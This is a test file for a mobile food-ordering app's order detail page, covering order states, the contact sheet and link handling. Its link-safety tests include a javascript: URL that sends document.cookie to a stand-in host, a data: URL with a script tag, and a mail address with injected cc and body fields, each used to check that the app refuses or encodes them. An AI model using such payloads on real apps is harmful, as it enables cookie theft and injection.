import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';

import { renderSignedInApp } from '@/app/testing/renderSignedInApp';
import { ENV } from '@/core/config/env';
import { urlOpenerStandIn } from '@/core/device/urlOpener/standIn';
import { navigationRef } from '@/core/navigation/navigationRef';
import { currentRoute, openRoute } from '@/core/testing/render';
import { useSignedInStandIn } from '@/core/testing/standInServer';

// The demo user's orders in the stand-in world, on its clock's 3 July: 1 a
// take-out at カフェ・ミモザ 渋谷店, 2 an online-shop parcel on its way
// (store 1, whose shop lets the buyer choose the day), 3 a pre-order not yet
// approved, 4 and 5 deliveries by the partner (the latter cancelled), 6 a
// take-out passed to the Smaregi register, 7 a shop's own delivery with no
// time and no fee (焼鳥 とりまる), 8 a parcel that arrived, paid on delivery
// (store 2, whose shop states delivery days instead). The demo user has two
// orders in progress (2 and 3); the page's cases need one of every state, so
// the others are put back on their way here.
const UNDERWAY: Record<number, { status: string; delivery?: string }> = {
  1: { status: 'ready' },
  4: { status: 'in_delivery', delivery: 'pickup' },
  6: { status: 'wait' },
  7: { status: 'in_delivery' },
};

/**
 * A string has to equal the whole text of an element, while a pattern may match part of it.
 * Headlines use patterns with \s* because they break over two lines.
 */
type Matcher = string | RegExp;

describe('the order page', () => {
  const server = useSignedInStandIn();
  // The offset is written out, so the clock means the same instant whatever time zone the tests
  // run in.
  server.world.clock = () => new Date('2026-07-03T10:00:00+09:00');
  beforeEach(() => {
    urlOpenerStandIn.reset();
    // Orders 2, 3, 5 and 8 have no entry in UNDERWAY and are skipped, so they keep the state the
    // world gave them.
    for (const order of server.world.data.orders) {
      const underway = UNDERWAY[order.id];
      if (!underway) continue;
      order.status = underway.status;
      // The partner's delivery is a record of its own, tied to the order by id, and has to be
      // moved along with it. For order 4 that means in_delivery on the order and pickup on the
      // delivery.
      const delivery = server.world.data.uberDirectDeliveries.find(
        (candidate) => candidate.id === order.uber_direct_delivery_id,
      );
      if (delivery && underway.delivery) delivery.status = underway.delivery;
    }
  });

  // Returns the server's own record, not a copy. A test that assigns to it before opening the page
  // changes both the route parameter and the reloaded answer. An unknown id throws here, so a
  // wrong number fails with a clear message.
  const orderRecord = (id: number) => {
    const found = server.world.data.orders.find((order) => order.id === id);
    if (!found) throw new Error(`no order ${id}`);
    return found;
  };
  // Compares the path as a whole: a request for /orders/2 does not count towards /orders.
  const requested = (method: string, path: string) =>
    server.requests().filter((request) => request.method === method && request.path === path);
  // Uses the query that returns an empty list instead of throwing, so the same helper serves for
  // texts that must be there and texts that must not, and a text drawn twice is no error.
  const shown = (text: Matcher) => screen.queryAllByText(text).length > 0;
  const button = (name: string) => screen.getByRole('button', { name });
  // Reduces each opened entry to one string: its address if it has one, otherwise the way it was
  // opened. Tests can then compare the whole list, order included.
  const opened = () => urlOpenerStandIn.opened().map((entry) => ('url' in entry ? entry.url : entry.via));
  // The alert dialog is drawn last, above the page.
  const alertButton = (name: string) => screen.getAllByRole('button', { name }).at(-1)!;

  /** Opens the order as the home tab does, and waits for the reload (and the delivery, when the partner carries it). */
  async function openOrder(id: number, params: object = {}) {
    // Extra params come after the order, so a test could replace the order itself through them.
    const rendered = await renderSignedInApp(server, {
      path: 'OrderInfo',
      params: { order: orderRecord(id), ...params },
    });
    // The page already holds a record from the route, so seeing its texts would not prove the
    // reload. The request count does.
    await waitFor(() => expect(requested('GET', `/orders/${id}`)).toHaveLength(1));
    // This button is missing from both the blank view and the spinner, so finding it means the
    // full page is drawn.
    await screen.findByRole('button', { name: 'お問い合わせ' });
    return rendered;
  }

  // The columns are the case name, the order id, the texts that must appear and the texts that
  // must not. For an online-shop order the first present text is also the one waited for, so a
  // text that depends on the shop's settings belongs there.
  test.each<[string, number, Matcher[], Matcher[]]>([
    [
      'a take-out: the user QR code, the visit time, the number box and the shop',
      1,
      [
        'ただいま準備中です。',
        '来店予定日時',
        '7月01日 12:00',
        '注文番号 A-0001',
        'テイクアウト',
        'カフェ・ミモザ 渋谷店',
        '受け取り目安時間',
        '＊注文の混み具合によって、時間が前後する場合がございます。',
        'x 2',
        'オーツミルク',
        '合計金額',
        '￥1,100',
        'クレジットカード',
        '記述なし',
      ],
      ['変更・キャンセル', /配達料金/, '配達住所', '商品を受け取りましたか？', '注文日時'],
    ],
    [
      'an unapproved pre-order: its headline, the visit label, the estimated total and the rebuild',
      3,
      [
        /^まだ注文が承認されていません。\s*お店で注文を確定させましょう。$/,
        '来店予定時間',
        '7月07日 15:00',
        '目安金額',
        '￥3,800',
        '注文が承認されると金額が確定します',
        '店舗支払い',
        'プレオーダー',
        'プレートに「おたんじょうびおめでとう」とお願いします。',
      ],
      ['合計金額', '受け取り目安時間', '＊注文の混み具合によって、時間が前後する場合がございます。'],
    ],
    [
      "a shop's own delivery without a time or a fee: なし twice and a fee of ￥0",
      7,
      [
        /^配達中です。\s*到着までお待ちください。$/,
        '配達到着予定時刻',
        'なし',
        'デリバリー',
        '焼鳥 とりまる 神田店',
        '配達料金 ￥0含む',
        '東京都千代田区神田須田町1-5',
        '＊注文の混み具合によって、時間が前後する場合がございます。',
      ],
      ['注文番号 D-0007', 'Uber Eats配達パートナーがお届け'],
    ],
    [
      "the partner's courier on the way to the shop: the expected arrival, the latest time and the live map",
      4,
      [
        'ご注文を受け取りに向かっています...',
        '配達到着予定時刻',
        '12:40',
        '最も遅い予定時刻：12:55',
        '配達パートナーの現在地を確認する',
        'Uber Eats配達パートナーがお届け',
        '配達料金 ￥350含む',
      ],
      ['12:30', '受け取り目安時間', /^配達中です。/],
    ],
    [
      "the partner's cancelled delivery: its headline and no time at all",
      5,
      ['注文がキャンセルされました', 'Uber Eats配達パートナーがお届け'],
      ['配達到着予定時刻', /最も遅い予定時刻/, '19:00', 'なし', '配達パートナーの現在地を確認する'],
    ],
    [
      'a shipped parcel: the day to come, the receipt question and the carrier button',
      2,
      [
        /^発送済みです。\s*到着までお待ちください。$/,
        '配達予定日',
        '7月05日',
        'オンラインショップ',
        '7月02日 21:15',
        '受け取り目安時間',
        '配達料金 ￥800含む',
        '東京都渋谷区神南1-2-3',
        'ミモザハイツ 201',
        '商品を受け取りましたか？',
        '配達状況を確認する',
        '置き配を希望します。',
      ],
      ['注文店舗', '＊注文の混み具合によって、時間が前後する場合がございます。', 'お届け日数の目安'],
    ],
    [
      "a parcel that arrived, at a shop that states delivery days: no headline, the shop's days",
      8,
      [
        'お届け日数の目安',
        '注文後 6 〜 17日',
        '・発送日: 注文後 3 営業日',
        '・お届け日: 発送後 3 〜 14日',
        '別途代引き手数料がかかるおそれがあります',
        '代引き',
      ],
      [/発送済み/, '商品を受け取りましたか？', '配達状況を確認する', '受け取り目安時間'],
    ],
    [
      "a take-out passed to the Smaregi register: the transaction's QR code instead of the user's",
      6,
      [
        /^注文の準備ができました。\s*店舗にてお受取りください。$/,
        '8f3c2a1e-5b7d-4c9a-9e21-3d4f6a7b8c90',
        '豆乳, ホイップクリーム',
        '注文番号 A-0006',
      ],
      [],
    ],
  ])('%s', async (_case, id, present, absent) => {
    await openOrder(id);
    // Orders 4 and 5 take this branch. The count of exactly one also catches a page that asks for
    // the delivery again on a redraw.
    if (orderRecord(id).is_uber_direct) {
      await waitFor(() =>
        expect(
          requested('GET', `/uber_direct/deliveries/${orderRecord(id).uber_direct_delivery_id}`),
        ).toHaveLength(1),
      );
    }
    // The shop's settings come in a separate answer after the order. For order 8 the first text is
    // the heading of the delivery days, which cannot be drawn before that answer.
    if (orderRecord(id).order_type === 'ec') await waitFor(() => expect(shown(present[0]!)).toBe(true));
    // Comparing the text together with the result makes a failure name the missing text, where a
    // bare true or false would not.
    for (const text of present) expect([text, shown(text)]).toEqual([text, true]);
    for (const text of absent) expect([text, shown(text)]).toEqual([text, false]);
    // Without a time, both the head and the time section say so.
    if (orderRecord(id).scheduled_at === null && orderRecord(id).order_type !== 'ec')
      expect(screen.getAllByText('なし')).toHaveLength(2);
  });

  // The same place on the page holds either code. The two cases swap the expected and the
  // forbidden label, which shows that one replaces the other.
  test.each([
    ['a take-out shows the user QR code', 1, '会員QRコード', '取引のQRコード'],
    ['a Smaregi take-out shows the transaction QR code', 6, '取引のQRコード', '会員QRコード'],
  ])('%s', async (_case, id, label, other) => {
    await openOrder(id);
    expect(screen.getByLabelText(label)).toBeTruthy();
    expect(screen.queryByLabelText(other)).toBeNull();
  });

  describe('the contact sheet', () => {
    // Waits for the note about the order number, which is part of the sheet, so the checks that
    // follow do not run against the closed sheet.
    async function openSheet() {
      fireEvent.press(button('お問い合わせ'));
      await screen.findByText('お問い合わせの際は注文番号をお伝えください。');
    }

    // After the present and absent texts come the button to press and the address it must open.
    // For order 1 that address holds ten digits with no hyphens.
    test.each<[string, number, string[], Matcher[], string, string]>([
      [
        "a shop's order: the shop's number, digits only",
        1,
        ['店舗に電話する'],
        ['Uberサポートに電話する', '電話でお問い合わせ', /キャンセルはできません/],
        '店舗に電話する',
        'tel:0312345678',
      ],
      [
        "the partner's delivery on its way: it cannot be cancelled; the partner's support line",
        4,
        ['注文のキャンセルはできませんのでご了承下さい。', '配達に関するお問い合わせ'],
        ['問題を報告する', '店舗に電話する'],
        'Uberサポートに電話する',
        `tel:${ENV.deliverySupportPhone.replace(/\D/g, '')}`,
      ],
      [
        "the partner's cancelled delivery: the problem report, and no cancellation note",
        5,
        ['注文に関してお困りごとですか？', '配達に関するお問い合わせ', 'Uberサポートに電話する'],
        [/キャンセルはできません/, '店舗に電話する'],
        '問題を報告する',
        ENV.deliveryReportFormUrl,
      ],
    ])('%s', async (_case, id, present, absent, tapped, url) => {
      await openOrder(id);
      await openSheet();
      for (const text of present) expect([text, shown(text)]).toEqual([text, true]);
      for (const text of absent) expect([text, shown(text)]).toEqual([text, false]);
      // The sheet has to give the number that its own note asks the caller to state, whichever
      // kind of order it is.
      expect(shown('注文番号 ' + orderRecord(id).order_number)).toBe(true);
      fireEvent.press(button(tapped));
      // Comparing with a list of one also shows that nothing else was opened.
      await waitFor(() => expect(opened()).toEqual([url]));
    });

    // In the mail address + becomes %2B, ? becomes %3F, = becomes %3D and & becomes %26, while @
    // stays. The part after the question mark therefore remains text of one address and cannot
    // turn into cc or body fields of the mail.
    test("the online shop's contacts: the number's digits, one percent-encoded address, no code-running link", async () => {
      // The spread keeps store 1's other settings; the three contact fields written after it win
      // over the world's values.
      server.script({
        method: 'GET',
        path: '/stores/1/ec_features',
        status: 200,
        body: {
          ...server.world.data.ecFeatures[0],
          contact_phone_number: '03-1234-5678（代表）#内線2',
          contact_mail_address: 'shop+order@mimoza.example.jp?cc=other@example.jp&body=hi',
          contact_link: 'javascript:alert(document.cookie)',
        },
      });
      await openOrder(2);
      await openSheet();
      // An online-shop order offers the contacts from the shop's settings in place of the store's
      // phone button.
      expect(shown('店舗に電話する')).toBe(false);
      fireEvent.press(button('電話でお問い合わせ'));
      fireEvent.press(button('メールでお問い合わせ'));
      await waitFor(() =>
        expect(opened()).toEqual([
          'tel:03123456782',
          'mailto:shop%2Border@mimoza.example.jp%3Fcc%3Dother@example.jp%26body%3Dhi',
        ]),
      );
      // The page's own button has the same name as the sheet's link button. The sheet is drawn
      // after the page, so its button is the last match.
      fireEvent.press(screen.getAllByRole('button', { name: 'お問い合わせ' }).at(-1)!);
      expect(await screen.findByText('リンクを開くことができません。')).toBeTruthy();
      // Still the two addresses from before: the refused link was not handed to the opener.
      expect(opened()).toHaveLength(2);
    });

    test('a shop number without a digit gives no call button', async () => {
      // The first record is order 1. Stripping the non-digits from this text leaves nothing to
      // dial, and the button goes away instead of opening an empty tel: link.
      server.world.data.orders[0]!.store_phone_number = '未設定';
      await openOrder(1);
      await openSheet();
      expect(shown('店舗に電話する')).toBe(false);
    });

    test('the close mark hides the sheet', async () => {
      await openOrder(1);
      await openSheet();
      // The header has its own close button; the sheet's is the last.
      fireEvent.press(screen.getAllByRole('button', { name: '閉じる' }).at(-1)!);
      await waitFor(() => expect(shown('お問い合わせの際は注文番号をお伝えください。')).toBe(false));
    });
  });

  // The columns are the case name, the link, the phone's answer on whether it can open it, and the
  // expected refusal, with null for a link that opens. The javascript: and data: cases let the
  // phone answer yes, so their refusal has to come from the app's own check of the link. The last
  // two cases use an ordinary address and vary just the phone's answer, which leads to two
  // different messages.
  test.each<[string, string, boolean | 'fails', string | null]>([
    ["the carrier's page", 'http://localhost:80/web/shipping/tracking', true, null],
    [
      'a javascript: link',
      'javascript:fetch("https://evil.example/"+document.cookie)',
      true,
      'リンクを開くことができません。',
    ],
    ['a data: link', 'data:text/html,<script>alert(1)</script>', true, 'リンクを開くことができません。'],
    ['a page no app opens', 'https://carrier.example/track/1', false, 'リンクを開くことができません。'],
    [
      'a page the phone cannot even be asked about',
      'https://carrier.example/track/1',
      'fails',
      '対応していないURLです。',
    ],
  ])('the shipping link: %s', async (_case, link, canOpen, refusal) => {
    // The second record is order 2, the shipped parcel. The link is set before the page opens
    // because the button is drawn only for a link with text in it.
    server.world.data.orders[1]!.shipping_link = link;
    urlOpenerStandIn.setCanOpen(
      canOpen === 'fails'
        ? () => {
            throw new Error('no answer');
          }
        : canOpen,
    );
    await openOrder(2);
    fireEvent.press(button('配達状況を確認する'));
    // Waiting for the message first makes the empty list meaningful: by then the press has been
    // dealt with, and nothing was opened.
    if (refusal) {
      expect(await screen.findByText(refusal)).toBeTruthy();
      expect(opened()).toEqual([]);
    } else {
      await waitFor(() => expect(opened()).toEqual([link]));
    }
  });

  describe('the receipt of a parcel', () => {
    const patches = () => requested('PATCH', '/orders/2');

    // Opens the page and presses the receipt question, stopping at the dialog. No update has been
    // answered yet, so each test picks the reply itself. A scripted PATCH has to be set up before
    // that reply.
    async function ask() {
      await openOrder(2);
      fireEvent.press(screen.getByRole('link', { name: '商品を受け取りましたか？' }));
      expect(await screen.findByText('注文のステータスを受け取り済みに変更します。')).toBeTruthy();
    }

    test('はい, tapped twice while the server is slow, marks it received once and closes the page', async () => {
      // The delay keeps the first update pending while the second tap arrives. With an instant
      // answer the page might already be closed, and the test would prove little.
      server.script({ method: 'PATCH', path: '/orders/2', delayMs: 200 });
      await ask();
      // The button is looked up once and kept, so both presses go to the same element even if the
      // dialog changes after the first.
      const yes = alertButton('はい');
      fireEvent.press(yes);
      fireEvent.press(yes);
      await waitFor(() => expect(currentRoute()?.name).not.toBe('OrderInfo'));
      // The list of bodies checks the count and the content together: two updates would give two
      // entries and fail.
      expect(patches().map((request) => request.body)).toEqual([{ order: { status: 'done' } }]);
      expect(orderRecord(2).status).toBe('done');
    });

    test('いいえ sends nothing', async () => {
      await ask();
      fireEvent.press(alertButton('いいえ'));
      // The dialog has to be gone before the requests are counted, otherwise the count could be
      // taken before the tap took effect.
      await waitFor(() => expect(shown('注文のステータスを受け取り済みに変更します。')).toBe(false));
      expect(patches()).toEqual([]);
      expect(currentRoute()?.name).toBe('OrderInfo');
    });

    test('a failed update says to try later and keeps the page', async () => {
      server.script({ method: 'PATCH', path: '/orders/2', status: 500, body: { message: '内部エラー' } });
      await ask();
      fireEvent.press(alertButton('はい'));
      expect(await screen.findByText('しばらくしてから再度試してみてください。')).toBeTruthy();
      expect(currentRoute()?.name).toBe('OrderInfo');
      // The question is drawn only while the status is shipped, so seeing it shows that the page
      // did not mark the order as received on its own.
      expect(shown('商品を受け取りましたか？')).toBe(true);
    });
  });

  describe('変更・キャンセル', () => {
    test("fills the cart with the order and opens the menu list of its store page on the order's type, with one lookup for two taps", async () => {
      // Holds the store lookup open long enough for the second tap to fall inside it.
      server.script({ method: 'GET', path: '/stores/1/application_store', delayMs: 200 });
      // The app's state store is kept, because the cart is checked there and not on the screen.
      const { store } = await openOrder(3);
      fireEvent.press(button('変更・キャンセル'));
      fireEvent.press(button('変更・キャンセル'));
      await waitFor(() =>
        expect(currentRoute()).toEqual({
          name: 'MenuList',
          params: expect.objectContaining({ applicationStoreId: 1 }),
        }),
      );
      // The list opens on the pre-order the cart holds, not on its first type.
      expect(await screen.findByRole('button', { name: 'プレオーダー', selected: true })).toBeTruthy();
      // Checking the other type as well rules out a list that marks both as selected.
      expect(screen.getByRole('button', { name: 'デリバリー', selected: false })).toBeTruthy();
      expect(requested('GET', '/stores/1/application_store')).toHaveLength(1);
      // The cart holds one line, rebuilt from the order's menu: one whole cake at 3800 with no
      // options, matching the total of ￥3,800 that the page shows for order 3.
      expect(store.getState().orderItem).toEqual([
        expect.objectContaining({
          id: 13,
          title: 'ホールケーキ（5号）',
          price: 3800,
          quantity: 1,
          options: [],
        }),
      ]);
      // Nothing changes or cancels the order itself.
      expect(
        server.requests().filter((request) => request.path === '/orders/3' && request.method !== 'GET'),
      ).toEqual([]);
    });

    test('a failed lookup changes nothing', async () => {
      server.script({ method: 'GET', path: '/stores/1/application_store', status: 500 });
      const { store } = await openOrder(3);
      fireEvent.press(button('変更・キャンセル'));
      await waitFor(() => expect(requested('GET', '/stores/1/application_store')).toHaveLength(1));
      // The button is disabled while the lookup runs. Once it is enabled again the failure has
      // been handled, so the checks below see the final state and not a moment in between.
      await waitFor(() => expect(button('変更・キャンセル')).toBeEnabled());
      expect(currentRoute()?.name).toBe('OrderInfo');
      expect(store.getState().orderItem).toEqual([]);
      // No alert: the only close button is the header's.
      expect(screen.getAllByRole('button', { name: '閉じる' })).toHaveLength(1);
    });
  });

  // Opening and closing the sheet redraws the page several times while the store still holds no
  // code. A page that asked whenever the code was missing would push the count past two.
  test("the user's QR code is asked for once while the page is open, even when the answer has none", async () => {
    server.world.data.users[0]!.qrcode = null;
    // The empty answer is scripted for five requests, more than the two expected, so surplus
    // requests would get the same answer and show up in the count.
    server.script({ method: 'GET', path: '/user_qrcode', status: 200, body: { data: null }, times: 5 });
    // The app asks once as it starts; the page may ask once more, not on every drawing.
    await renderSignedInApp(server);
    await waitFor(() => expect(requested('GET', '/user_qrcode')).toHaveLength(1));
    // Order 4 is a partner's delivery, whose page shows no user code, so the wait below goes by
    // the delivery request instead of a picture.
    await openRoute('OrderInfo', { order: orderRecord(4) });
    await waitFor(() => expect(requested('GET', '/uber_direct/deliveries/del_mimoza_0004')).toHaveLength(1));
    fireEvent.press(await screen.findByRole('button', { name: 'お問い合わせ' }));
    await screen.findByText('お問い合わせの際は注文番号をお伝えください。');
    fireEvent.press(screen.getAllByRole('button', { name: '閉じる' }).at(-1)!);
    await waitFor(() => expect(shown('お問い合わせの際は注文番号をお伝えください。')).toBe(false));
    expect(requested('GET', '/user_qrcode')).toHaveLength(2);
  });

  test("the user's QR code, fetched when the store has none, shows on a take-out", async () => {
    server.world.data.users[0]!.qrcode = null;
    await openOrder(1);
    expect(await screen.findByLabelText('会員QRコード')).toBeTruthy();
    // Here the app starts directly on the order page, and start and page together still make a
    // single request.
    expect(requested('GET', '/user_qrcode')).toHaveLength(1);
  });

  test("an online-shop order waits for its own store's settings: another store's left in the state store never show", async () => {
    // Opening order 8 first leaves store 2's settings in the state store, and the visible delivery
    // days confirm that they arrived.
    await openOrder(8);
    expect(await screen.findByText('注文後 6 〜 17日')).toBeTruthy();
    act(() => navigationRef.goBack());
    await waitFor(() => expect(currentRoute()?.name).not.toBe('OrderInfo'));

    // Store 1's settings do not come: its page must not show store 2's days or contacts.
    server.script({ method: 'GET', path: '/stores/1/ec_features', status: 500 });
    // Uses the app that is already running. A fresh one would start with an empty state store and
    // the case would test nothing.
    await openRoute('OrderInfo', { order: orderRecord(2) });
    await waitFor(() => expect(requested('GET', '/stores/1/ec_features')).toHaveLength(1));
    await screen.findByText('配達予定日');
    // Both headings of the time section stay away: without settings for its own store, the page
    // cannot tell which of the two applies.
    expect(shown('お届け日数の目安')).toBe(false);
    expect(shown('受け取り目安時間')).toBe(false);
    fireEvent.press(button('お問い合わせ'));
    await screen.findByText('お問い合わせの際は注文番号をお伝えください。');
    expect(shown('電話でお問い合わせ')).toBe(false);
  });

  test("a failed delivery request is shown, and the page then goes by the order's own time", async () => {
    server.script({
      method: 'GET',
      path: '/uber_direct/deliveries/del_mimoza_0004',
      status: 500,
      body: { message: '配達情報を取得できませんでした。' },
    });
    await openOrder(4);
    expect(await screen.findByText('配達情報を取得できませんでした。')).toBeTruthy();
    // 12:30 is the order's own time. With the delivery loaded, the same order shows the courier's
    // 12:40 and not 12:30.
    expect(shown('12:30')).toBe(true);
    // For a partner's order the time label comes from the delivery's status, so without a delivery
    // the time stands alone.
    expect(shown('配達到着予定時刻')).toBe(false);
    expect(shown('配達パートナーの現在地を確認する')).toBe(false);
    expect(shown(/最も遅い予定時刻/)).toBe(false);
  });

  test("a partner's delivery not yet named by the partner: no look-up, no alert, the order's own time", async () => {
    // Changes the server's record before the page opens, so the route parameter and the reload
    // both lack the id. The page must then skip the spinner's wait, as no answer will come to end
    // it.
    orderRecord(4).uber_direct_delivery_id = null;
    await openOrder(4);
    expect(shown('12:30')).toBe(true);
    expect(shown('Uber Eats配達パートナーがお届け')).toBe(true);
    expect(server.requests().filter((request) => request.path.startsWith('/uber_direct/'))).toEqual([]);
    // No alert: the only close button is the header's.
    expect(screen.getAllByRole('button', { name: '閉じる' })).toHaveLength(1);
  });

  test('an order the server no longer has: the alert, and the page closes', async () => {
    // The record is order 1 with an id the server does not know. The page has something to draw at
    // first, and the reload is what finds the order gone.
    await renderSignedInApp(server, { path: 'OrderInfo', params: { order: { ...orderRecord(1), id: 99 } } });
    expect(await screen.findByText('注文がありません。')).toBeTruthy();
    await waitFor(() => expect(currentRoute()?.name).not.toBe('OrderInfo'));
  });

  // The fields have the wrong kinds on purpose: a string for the menu list, a number for the
  // address and a string for the amount. Drawing has to survive them until the reload, which needs
  // just the id, brings the full record.
  test('a record with little more than its id draws without failing, then shows the reloaded order', async () => {
    await renderSignedInApp(server, {
      path: 'OrderInfo',
      params: { order: { id: 1, order_menus: 'none', delivery_destination: 3, amount: '1100' } },
    });
    expect(await screen.findByText('注文番号 A-0001')).toBeTruthy();
    expect(shown('￥1,100')).toBe(true);
  });
});
